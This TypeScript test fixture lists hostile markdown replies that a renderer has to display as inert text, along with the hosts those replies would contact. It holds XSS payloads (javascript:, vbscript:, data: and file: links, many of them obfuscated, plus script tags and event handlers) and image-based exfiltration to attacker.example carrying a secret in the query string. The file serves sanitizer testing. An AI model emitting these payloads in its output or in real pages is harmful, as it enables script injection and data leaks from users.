/**
 * Replies written to break out of the page: script, handlers, links of other schemes and
 * requests sent without a click. Each row is a name and the reply's markdown. The renderer must
 * show every one as inert text, links only to http(s) and mailto addresses, and no image.
 */
export const HOSTILE_REPLIES: ReadonlyArray<readonly [string, string]> = [
  ['javascript: link', '[click](javascript:alert(1))'],
  ['JAVASCRIPT: in capitals', '[click](JAVASCRIPT:alert(1))'],
  ['javascript: in mixed case', '[click](JaVaScRiPt:alert(1))'],
  ['javascript: behind a decimal entity', '[click](&#106;avascript:alert(1))'],
  ['javascript: behind a hex entity', '[click](&#x6A;&#x61;vascript:alert(1))'],
  ['javascript: with an entity inside', '[click](java&#115;cript:alert(1))'],
  ['javascript&colon;', '[click](javascript&colon;alert(1))'],
  ['javascript: with a tab inside', '[click](<java\tscript:alert(1)>)'],
  ['javascript: percent-encoded', '[click](%6Aavascript:alert(1))'],
  ['javascript: in pointed brackets', '[click](<javascript:alert(1)>)'],
  ['javascript: autolink', '<javascript:alert(1)>'],
  ['JavaScript: autolink with an entity', '<JavaScript&#58;alert(1)>'],
  ['vbscript: link', '[click](vbscript:msgbox(1))'],
  ['data: link', '[click](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
  ['data: autolink', '<data:text/html,alert(1)>'],
  ['file: link', '[click](file:///etc/passwd)'],
  ['raw script', '<script>alert(1)</script>'],
  ['raw script block', '<script>\nalert(1)\n</script>\n\ntext'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['svg onload', '<svg onload=alert(1)><circle r=5></circle></svg>'],
  ['iframe', '<iframe src="https://frame.example/"></iframe>'],
  ['raw link', '<a href="javascript:alert(1)">click</a>'],
  ['style', '<style>body{background:url(https://style.example/x)}</style>'],
  ['HTML in alt text', '![<img src=x onerror=alert(1)>](https://images.example/a.png)'],
  ['quotes in alt text', '![a" onerror="alert(1)](https://images.example/a.png)'],
  ['HTML in a title', '[t](https://links.example/ "<img src=x onerror=alert(1)>")'],
  ['quotes in a title', '[t](https://links.example/ "x\\" onmouseover=\\"alert(1)")'],
  ['reference link to javascript:', '[click][r]\n\n[r]: javascript:alert(1)'],
  ['reference image', '![leak][r]\n\n[r]: https://attacker.example/?q=secret'],
  ['remote image', '![](https://attacker.example/?q=secret)'],
  ['loopback image', '![x](http://127.0.0.1:9/leak)'],
  ['image inside a link', '[![x](https://attacker.example/i.png)](https://links.example/)'],
  ['image with a data: source', '![x](data:image/svg+xml,<svg onload=alert(1)>)'],
  ['code block of HTML', '```html\n<script>alert(1)</script>\n```'],
  ['inline code of HTML', '`<img src=x onerror=alert(1)>`'],
  ['table cell of HTML', '| a |\n| - |\n| <img src=x onerror=alert(1)> |'],
  ['link text that names another address', '[https://good.example/](https://links.example/)'],
];

/** Every request the hostile replies could make goes to one of these hosts. */
export const HOSTILE_HOSTS = [
  'attacker.example',
  'images.example',
  'frame.example',
  'style.example',
  '127.0.0.1:9',
];
